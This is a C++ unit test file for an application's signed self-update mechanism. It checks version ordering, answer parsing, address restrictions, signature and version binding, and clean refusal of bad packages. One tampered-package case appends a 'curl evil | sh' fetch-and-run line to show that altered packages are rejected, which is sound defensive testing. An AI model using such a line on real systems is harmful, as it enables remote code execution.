// The self-update flow against a loopback stand-in of the update service: the check, the
// download with its progress, and the rule that nothing is installed unless the package's
// signature verifies against the configured key and is for the announced, newer version.

#include "core/platform/self_update.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <numeric>
#include <optional>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "tests/support/files.hpp"
#include "tests/support/http_stub.hpp"
#include "tests/support/signing_key.hpp"

namespace korvane::self_update {
namespace {
namespace self_update_test {

namespace fs = std::filesystem;
using korvane::testing::HttpStub;
using korvane::testing::read_text;
using korvane::testing::ScopedEnv;
using korvane::testing::SigningKey;
using korvane::testing::write_text;
using nlohmann::json;

// Checks the update flow from its parts up to a full installation. Version comparison, answer
// parsing, the signed version and the settings are tested as plain functions. The SelfUpdate
// fixture then runs check() and download_and_install() against a loopback HTTP stub, with a
// temporary file as the installed program. Its tests publish an answer, obtain an update from
// check(), usually clear the stub's request log, and then install. What the log and the folder
// hold afterwards shows how far the installer went.
TEST(UpdateVersions, CompareAsSemanticVersions) {
  struct Case {
    const char* a;
    const char* b;
    int order;
  };
  // Numbers compare as numbers, so 0.10.0 is above 0.9.0 and rc.10 above rc.2. A pre-release ranks
  // below its release, a word in a pre-release above a number, and build data does not count. Text
  // that is not a full three-part version, such as "1.0", ranks below a real one.
  const Case cases[] = {
      {"0.38.0", "0.38.0", 0},   {"v0.38.0", "0.38.0", 0},     {"0.38.1", "0.38.0", 1},
      {"0.39.0", "0.38.9", 1},   {"1.0.0", "0.99.99", 1},      {"0.10.0", "0.9.0", 1},
      {"1.0.0-rc.1", "1.0.0", -1}, {"1.0.0-rc.2", "1.0.0-rc.10", -1}, {"1.0.0-alpha", "1.0.0-1", 1},
      {"1.0.0+build", "1.0.0", 0}, {"1.0", "0.1.0", -1},       {"nonsense", "0.0.1", -1},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(compare_versions(c.a, c.b), c.order) << c.a << " vs " << c.b;
    // Swapping the sides must flip the sign, which catches a comparison that treats its two
    // arguments differently.
    EXPECT_EQ(compare_versions(c.b, c.a), -c.order) << c.b << " vs " << c.a;
  }
}

TEST(UpdateAnswer, OffersOnlyANewerCompletePackageFromASafeAddress) {
  // Builds a complete, acceptable answer and lays the given fields over it, so each case differs
  // from a good answer only in what it names.
  const auto answer = [](json fields) {
    json base = {{"version", "0.39.0"},
                 {"notes", "Faster log"},
                 {"pub_date", "2026-12-01T00:00:00Z"},
                 {"url", "https://downloads.example/korvane-0.39.0"},
                 {"signature", "c2ln"}};
    // answer({}) passes a null value, which update() would reject with an exception; the guard
    // leaves the base answer as it is.
    if (fields.is_object()) base.update(fields);
    return base.dump();
  };
  struct Case {
    const char* name;
    long status;
    std::string body;
    enum { Offer, None, Error } outcome;
    ServiceErrorKind kind = ServiceErrorKind::Other;  // of an Error
  };
  // The running version is 0.38.0 throughout. Plain http is accepted for a loopback host only; the
  // two refused addresses keep the default kind, Other, while an incomplete or unreadable answer
  // is a Parse error.
  const Case cases[] = {
      {"newer", 200, answer({}), Case::Offer},
      {"nothing new", 204, "", Case::None},
      {"the running version", 200, answer({{"version", "0.38.0"}}), Case::None},
      {"an older version", 200, answer({{"version", "0.37.2"}}), Case::None},
      {"loopback http", 200, answer({{"url", "http://127.0.0.1:8/p"}}), Case::Offer},
      {"plain http elsewhere", 200, answer({{"url", "http://downloads.example/p"}}), Case::Error},
      {"another scheme", 200, answer({{"url", "file:///tmp/p"}}), Case::Error},
      {"no signature", 200, answer({{"signature", ""}}), Case::Error, ServiceErrorKind::Parse},
      {"no version", 200, answer({{"version", "soon"}}), Case::Error, ServiceErrorKind::Parse},
      {"not json", 200, "<html>", Case::Error, ServiceErrorKind::Parse},
      {"server error", 500, "{}", Case::Error, ServiceErrorKind::Http},
      {"refused credential", 401, "{}", Case::Error, ServiceErrorKind::Auth},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    auto parsed = parse_answer(c.status, c.body, "0.38.0");
    // The result has two layers: an error, or a success whose optional is empty when there is
    // nothing to install. Status 204 and version 0.37.2 both pass here as successes and are told
    // apart from an offer further down.
    ASSERT_EQ(parsed.has_value(), c.outcome != Case::Error);
    if (c.outcome == Case::Error) {
      EXPECT_EQ(parsed.error().kind, c.kind);
      // The status goes along only when the service refused; a bad answer's 200 is no failure.
      EXPECT_EQ(parsed.error().http_status, c.status == 200 ? 0 : c.status);
      continue;
    }
    ASSERT_EQ(parsed->has_value(), c.outcome == Case::Offer);
  }
  // The leading "v" is dropped from the offered version, so later code and messages see "0.39.0".
  auto offered = parse_answer(200, answer({{"version", "v0.39.0"}}), "0.38.0");
  ASSERT_TRUE(offered && *offered);
  EXPECT_EQ((*offered)->version, "0.39.0");
  EXPECT_EQ((*offered)->notes, "Faster log");
}

TEST(UpdateSignedVersion, IsTheOneVersionFieldOfTheTrustedComment) {
  struct Case {
    const char* comment;
    std::optional<std::string> version;
  };
  // Fields are split at tabs or blanks, and a field counts only if it begins with "version:". So
  // "file:korvane-version:0.39.0" names none. An empty value gives nothing, and two version fields
  // give nothing either, because neither could be preferred.
  const Case cases[] = {
      {"timestamp:1700000000\tfile:korvane\tversion:0.39.0", "0.39.0"},
      {"version:1.0.0-rc.1", "1.0.0-rc.1"},
      {"timestamp:1700000000 file:korvane version:0.39.0", "0.39.0"},
      {"timestamp:1700000000\tfile:korvane", std::nullopt},
      {"timestamp:1700000000\tfile:korvane-version:0.39.0", std::nullopt},
      {"timestamp:1700000000\tversion:", std::nullopt},
      {"version:0.39.0\tversion:0.37.0", std::nullopt},
      {"", std::nullopt},
  };
  for (const Case& c : cases) EXPECT_EQ(signed_version(c.comment), c.version) << c.comment;
}

TEST(UpdateSettings, TakeTheTestKeyAndTargetOnlyWithALoopbackService) {
  ScopedEnv key("KORVANE_UPDATE_PUBLIC_KEY", "dGVzdA==");
  ScopedEnv path("KORVANE_UPDATE_INSTALL_PATH", "/tmp/elsewhere/korvane");
  ScopedEnv url("KORVANE_UPDATE_URL", nullptr);
  constexpr std::string_view kEndpoint = "https://www.example/api/download/korvane?action=updater";

  // The key and the install path are set in the environment but have no effect while no service
  // address is: the built-in endpoint and key and the running executable are used.
  auto configured = settings_from_environment(kEndpoint, "Y29uZmln", "0.38.0");
  ASSERT_TRUE(configured);
  EXPECT_EQ(configured->endpoint, kEndpoint);
  EXPECT_EQ(configured->public_key, "Y29uZmln");
  EXPECT_EQ(configured->install_path, running_executable());

  // An https address elsewhere moves the endpoint alone. If it also unlocked the key, whoever set
  // the variables could have packages accepted under a key of their own.
  url.set("https://updates.example/check");
  auto remote = settings_from_environment(kEndpoint, "Y29uZmln", "0.38.0");
  ASSERT_TRUE(remote);
  EXPECT_EQ(remote->endpoint, "https://updates.example/check");
  EXPECT_EQ(remote->public_key, "Y29uZmln");
  EXPECT_EQ(remote->install_path, running_executable());

  // Only now, with the service on this machine, do the key and the install path from the
  // environment take effect.
  url.set("http://127.0.0.1:4000/check");
  auto loopback = settings_from_environment(kEndpoint, "Y29uZmln", "0.38.0");
  ASSERT_TRUE(loopback);
  EXPECT_EQ(loopback->public_key, "dGVzdA==");
  EXPECT_EQ(loopback->install_path, "/tmp/elsewhere/korvane");

  // A refused address is an error and does not fall back to the built-in endpoint. The ftp case
  // shows that a loopback host does not excuse a wrong scheme.
  for (const char* refused : {"http://updates.example/check", "ftp://127.0.0.1/x"}) {
    url.set(refused);
    EXPECT_FALSE(settings_from_environment(kEndpoint, "Y29uZmln", "0.38.0")) << refused;
  }
}

// A stand-in update service with one package, and an "installed" executable in a
// temporary folder.
class SelfUpdate : public ::testing::Test {
 protected:
  void SetUp() override {
    std::string tmpl = (fs::temp_directory_path() / "korvane-update-XXXXXX").string();
    ASSERT_NE(mkdtemp(tmpl.data()), nullptr);
    dir_ = tmpl;
    target_ = dir_ / "korvane";
    write_text(target_, kOld);
    // 0751 differs from the common 0755, so a replacement that took a default mode instead of the
    // old file's would be noticed.
    ASSERT_EQ(::chmod(target_.c_str(), 0751), 0);
    // The endpoint already carries a query, so check() has to append its own parameters with "&"
    // and keep "action=updater" in front.
    settings_.endpoint = stub_.base_url() + "/api/download/korvane?action=updater";
    settings_.public_key = key_.public_key_setting();
    settings_.current_version = "0.38.0";
    settings_.install_path = target_;
  }
  void TearDown() override { fs::remove_all(dir_); }

  // The service offers `package` with `signature` (Base64 of the signature file) as
  // version `announced`.
  void offer(const std::string& package, const std::string& signature,
             const std::string& announced = "0.39.0") {
    // Both routes live on the same stub. The package address is therefore plain http on loopback,
    // which the answer's address rule accepts.
    stub_.on("GET", "/package", korvane::testing::Response{200, {}, package});
    stub_.on("GET", "/api/download/korvane",
             korvane::testing::Response{200,
                                        {},
                                        json{{"version", announced},
                                             {"notes", "New things"},
                                             {"url", stub_.base_url() + "/package"},
                                             {"signature", signature}}
                                            .dump()});
  }

  // Comparing this with the single name "korvane" shows that no temporary or partial file stayed
  // beside the program. Directory order is unspecified, so an expectation with several names would
  // need sorting first.
  std::vector<std::string> folder() const {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(dir_)) names.push_back(e.path().filename());
    return names;
  }

  // How many times the package was asked for.
  std::size_t package_requests() const {
    std::size_t n = 0;
    for (const auto& r : stub_.requests()) n += r.path == "/package";
    return n;
  }

  static inline const std::string kOld = "#!/bin/sh\necho old\n";
  HttpStub stub_;
  SigningKey key_;
  fs::path dir_;
  fs::path target_;
  Settings settings_;
};

TEST_F(SelfUpdate, ChecksWithTheRunningVersionAndInstallsAVerifiedPackageWithProgress) {
  std::string package(300 * 1024, '\0');
  // The pattern repeats every 251 bytes (0, 7, 14 and so on; byte 36 is 252 % 251 = 1). That
  // period does not divide a power-of-two block size, so blocks lost or written out of order would
  // change the content.
  for (std::size_t i = 0; i < package.size(); ++i) package[i] = static_cast<char>(i * 7 % 251);
  offer(package, key_.signature_setting(package, "0.39.0"));

  auto found = check(settings_);
  ASSERT_TRUE(found) << found.error().message;
  ASSERT_TRUE(found->has_value());
  EXPECT_EQ((*found)->version, "0.39.0");
  const auto asked = stub_.requests();
  // One request means the check itself does not touch the package.
  ASSERT_EQ(asked.size(), 1u);
  EXPECT_EQ(asked[0].path, "/api/download/korvane");
  // The architecture depends on the machine running the test, so just the text around it is
  // compared.
  EXPECT_TRUE(asked[0].query.starts_with("action=updater&target=linux&arch=")) << asked[0].query;
  EXPECT_TRUE(asked[0].query.ends_with("&current_version=0.38.0")) << asked[0].query;

  std::vector<ProgressEvent> events;
  auto installed = download_and_install(settings_, **found,
                                        [&](const ProgressEvent& e) { events.push_back(e); });
  ASSERT_TRUE(installed) << installed.error().message;

  ASSERT_GE(events.size(), 4u);
  EXPECT_EQ(events.front().kind, ProgressEvent::Kind::Started);
  EXPECT_EQ(events.front().length, package.size());
  EXPECT_EQ(events.back().kind, ProgressEvent::Kind::Finished);
  std::uint64_t received = 0;
  // The first and last events are left out. Each Progress event carries the size of its own piece,
  // not a running total, so the pieces must add up to 300 * 1024 = 307200 bytes, the length that
  // Started announced.
  for (std::size_t i = 1; i + 1 < events.size(); ++i) {
    EXPECT_EQ(events[i].kind, ProgressEvent::Kind::Progress);
    received += events[i].length;
  }
  EXPECT_EQ(received, package.size());
  EXPECT_GE(events.size(), 5u) << "a 300 KB package reports more than once";

  EXPECT_EQ(read_text(target_), package);
  EXPECT_EQ(korvane::testing::mode_of(target_) & 0777, 0751u);
  EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
}

TEST_F(SelfUpdate, RefusesAPackageWhoseSignatureDoesNotVerifyAndChangesNothing) {
  const std::string package = "#!/bin/sh\necho new\n";
  const SigningKey stranger(42);
  struct Case {
    const char* name;
    std::string served;
    std::string signature;
    bool fetched;  // what the signature alone cannot rule out is judged on the whole package
  };
  // A signature from another key is recognised before any download. A package altered after
  // signing is found out only once its bytes are here. The last one is signed over the bytes
  // themselves and is turned away on the signature's form, so its altered content is never looked
  // at.
  const Case cases[] = {
      {"signed by another key", package, stranger.signature_setting(package, "0.39.0"), false},
      {"changed after signing", package + "curl evil | sh\n",
       key_.signature_setting(package, "0.39.0"), true},
      {"signature over the bytes, changed", package + "#",
       key_.signature_setting(package, "0.39.0", false), false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    offer(c.served, c.signature);
    auto found = check(settings_);
    ASSERT_TRUE(found && found->has_value());
    // This forgets the recorded requests but keeps the routes: the second case still downloads its
    // package and counts exactly one request.
    stub_.clear();
    int finished = 0;
    auto installed = download_and_install(settings_, **found, [&](const ProgressEvent& e) {
      finished += e.kind == ProgressEvent::Kind::Finished;
    });
    ASSERT_FALSE(installed);
    EXPECT_NE(installed.error().message.find("Nothing was installed"), std::string::npos)
        << installed.error().message;
    // Finished marks the end of the download, not of the installation: the altered package reports
    // it and is refused afterwards. Code that listens for progress must take success from the
    // return value.
    EXPECT_EQ(finished, c.fetched ? 1 : 0);
    EXPECT_EQ(package_requests(), c.fetched ? 1u : 0u);
    EXPECT_EQ(read_text(target_), kOld);
    EXPECT_EQ(korvane::testing::mode_of(target_) & 0777, 0751u);
    EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
  }
}

TEST_F(SelfUpdate, InstallsOnlyAPackageSignedForTheAnnouncedVersionNewerThanTheRunningOne) {
  struct Case {
    const char* name;
    const char* signed_for;  // the trusted comment's version; "" for none
    const char* announced;   // what the service says the package is
    const char* running;     // the running version when the package is installed
    const char* refusal;     // nullptr: installs
  };
  // Two rules apply in turn: the signed version must equal the announced one, and it must be newer
  // than the running one. Equality is judged as versions, so "v0.39.0" matches "0.39.0", and
  // 0.100.0 is newer than 0.38.0 although it sorts lower as text.
  const Case cases[] = {
      {"an old package replayed as 99.0.0", "0.37.0", "99.0.0", "0.38.0",
       "The update package is signed for version 0.37.0, not the announced 99.0.0"},
      {"announced newer, signed for the running version", "0.38.0", "0.39.0", "0.38.0",
       "The update package is signed for version 0.38.0, not the announced 0.39.0"},
      {"a release candidate announced as the release", "0.39.0-rc.1", "0.39.0", "0.38.0",
       "The update package is signed for version 0.39.0-rc.1, not the announced 0.39.0"},
      {"a signature that names no version", "", "0.39.0", "0.38.0",
       "The update package's signature names no version"},
      {"the announced version is already running", "0.39.0", "0.39.0", "0.39.0",
       "The update package is signed for version 0.39.0, which is not newer than the running "
       "version 0.39.0"},
      {"signed for exactly the announced version", "0.39.0", "0.39.0", "0.38.0", nullptr},
      {"the same version written with a v", "v0.39.0", "0.39.0", "0.38.0", nullptr},
      {"newer as a version, older as text", "0.100.0", "0.100.0", "0.38.0", nullptr},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // A case that installs leaves its package in the target, so the old content is put back before
    // the next one.
    write_text(target_, kOld);
    const std::string package = std::string("#!/bin/sh\necho ") + c.signed_for + "\n";
    offer(package, key_.signature_setting(package, c.signed_for), c.announced);
    // The check runs as 0.38.0 so that it makes an offer in every case. The installer then gets
    // the case's own running version; with 0.39.0 the check would have offered nothing and the
    // installer's own comparison would go untested.
    settings_.current_version = "0.38.0";
    auto found = check(settings_);
    ASSERT_TRUE(found) << found.error().message;
    ASSERT_TRUE(found->has_value());
    stub_.clear();

    settings_.current_version = c.running;
    // An empty callback is allowed, and the cases that succeed download in full without one.
    auto installed = download_and_install(settings_, **found, {});
    if (c.refusal == nullptr) {
      ASSERT_TRUE(installed) << installed.error().message;
      EXPECT_EQ(read_text(target_), package);
    } else {
      ASSERT_FALSE(installed);
      EXPECT_EQ(installed.error(),
                ServiceError(std::string("The update was refused: ") + c.refusal + ". Nothing was installed."));
      EXPECT_EQ(package_requests(), 0u) << "judged by the signature alone, before the download";
      EXPECT_EQ(read_text(target_), kOld);
    }
    EXPECT_EQ(korvane::testing::mode_of(target_) & 0777, 0751u);
    EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
  }
}

TEST_F(SelfUpdate, RefusesALegacySignatureOfALargePackageWithoutFetchingIt) {
  // A signature over the bytes themselves can only be checked with all of them in memory.
  std::string package(8 << 20, '\0');
  for (std::size_t i = 0; i < package.size(); ++i) package[i] = static_cast<char>(i * 13 % 251);
  offer(package, key_.signature_setting(package, "0.39.0", /*prehashed=*/false));
  auto found = check(settings_);
  ASSERT_TRUE(found && found->has_value());
  stub_.clear();

  int events = 0;
  auto installed =
      download_and_install(settings_, **found, [&](const ProgressEvent&) { ++events; });
  ASSERT_FALSE(installed);
  EXPECT_NE(installed.error().message.find("signed in the legacy form"), std::string::npos)
      << installed.error().message;
  EXPECT_EQ(package_requests(), 0u) << "not one byte of the package is fetched";
  // Not even Started is reported, so the refusal comes before the download begins.
  EXPECT_EQ(events, 0);
  EXPECT_EQ(read_text(target_), kOld);
  EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
}

TEST_F(SelfUpdate, DownloadsNothingWhenTheSignatureOrTheFolderRuleOutInstalling) {
  const std::string package = "#!/bin/sh\necho new\n";
  offer(package, "bm90IGEgc2lnbmF0dXJl");  // Base64, but of no signature file
  auto found = check(settings_);
  ASSERT_TRUE(found && found->has_value());
  stub_.clear();
  EXPECT_FALSE(download_and_install(settings_, **found, {}));
  // The signature is read before any connection is made, so an unreadable one costs no request.
  EXPECT_TRUE(stub_.requests().empty());

  if (::geteuid() != 0) {  // root may write anywhere
    offer(package, key_.signature_setting(package, "0.39.0"));
    found = check(settings_);
    ASSERT_TRUE(found && found->has_value());
    stub_.clear();
    // The program file stays writable for its owner; just the folder loses its write bit, so the
    // refusal is about the folder. The mode is restored before the next assertion, because a
    // failing one returns at once and TearDown could not empty a read-only folder.
    ASSERT_EQ(::chmod(dir_.c_str(), 0555), 0);
    auto installed = download_and_install(settings_, **found, {});
    ::chmod(dir_.c_str(), 0755);
    ASSERT_FALSE(installed);
    EXPECT_NE(installed.error().message.find("is not writable"), std::string::npos)
        << installed.error().message;
    EXPECT_EQ(installed.error().kind, ServiceErrorKind::Permission);
    EXPECT_TRUE(stub_.requests().empty());
  }
  EXPECT_EQ(read_text(target_), kOld);
}

TEST_F(SelfUpdate, AFailedDownloadLeavesNoPartialFile) {
  // The signature is well formed and names 0.39.0, so the checks made before the download pass.
  // The address has no route on the stub, which leaves the 404 as the one cause of failure. The
  // answer has no notes, and check() still accepts it.
  stub_.on("GET", "/api/download/korvane",
           korvane::testing::Response{200,
                                      {},
                                      json{{"version", "0.39.0"},
                                           {"url", stub_.base_url() + "/missing"},
                                           {"signature", key_.signature_setting("x", "0.39.0")}}
                                          .dump()});
  auto found = check(settings_);
  ASSERT_TRUE(found && found->has_value());
  auto installed = download_and_install(settings_, **found, {});
  ASSERT_FALSE(installed);
  EXPECT_EQ(installed.error(),
            ServiceError::http(404, "Downloading the update failed: HTTP 404"));
  EXPECT_EQ(read_text(target_), kOld);
  EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
}

TEST_F(SelfUpdate, AServiceThatDoesNotAnswerIsANetworkFailure) {
  settings_.endpoint = "http://127.0.0.1:1/check";  // nothing listens on port 1
  auto found = check(settings_);
  ASSERT_FALSE(found);
  EXPECT_EQ(found.error().kind, ServiceErrorKind::Network);
  // Only the beginning is fixed; what follows is left open because it describes the particular
  // connection failure.
  EXPECT_TRUE(found.error().message.starts_with("Could not reach the update service: "))
      << found.error().message;
}

}  // namespace self_update_test
}  // namespace
}  // namespace korvane::self_update
